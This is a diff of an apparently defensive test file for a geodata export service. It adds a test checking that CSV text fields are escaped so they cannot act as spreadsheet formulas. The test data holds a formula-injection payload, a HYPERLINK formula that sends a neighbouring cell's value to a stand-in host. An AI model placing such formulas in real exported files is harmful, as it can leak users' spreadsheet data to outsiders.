@@ -1,5 +1,6 @@
 import { Geodesic } from 'geographiclib-geodesic'
 import { beforeAll, expect, inject, test } from 'vitest'
+import readCsv from '../formats/readCsv'
 
 const root = inject('services')
 const { publisher, viewer } = inject('accounts')
@@ -545,6 +546,17 @@ test('a file of records is one that spreadsheets and people can read', async () 
   const text = Buffer.from(await (await fetch(contentID.url)).arrayBuffer()).toString()
   expect(text).toMatch(/^\uFEFFOBJECTID,/)
   expect(text).toMatch(/,José Muñoz,2025-\d\d-\d\dT[\d:.]+Z,/)
+})
+
+test('no text of a file becomes a formula, and each comes back as it was', async () => {
+  const texts = ['=HYPERLINK("http://other.example/?"&A2)', "'=1", '+49 40 123', '-12 °C']
+  const features = texts.map((KIND) => ({ geometry: { x: 0, y: 0 }, attributes: { VALUE: -1, KIND } }))
+  const layer = collection('Texts', 'Point', features)
+  const { contentID } = await run('ExtractData', { inputLayers: [layer] })
+  const file = Buffer.from(await (await fetch(contentID.url)).arrayBuffer())
+  expect(file.toString()).toMatch(/,-1,"'=HYPERLINK.*,-1,"''=1",.*,-1,\+49 40 123,.*,-1,-12 °C,/s)
+  const [read] = readCsv('Texts.csv', file)
+  expect(read.features.map(({ attributes }) => attributes.KIND)).toEqual(texts)
 })
 
 const workingNames =
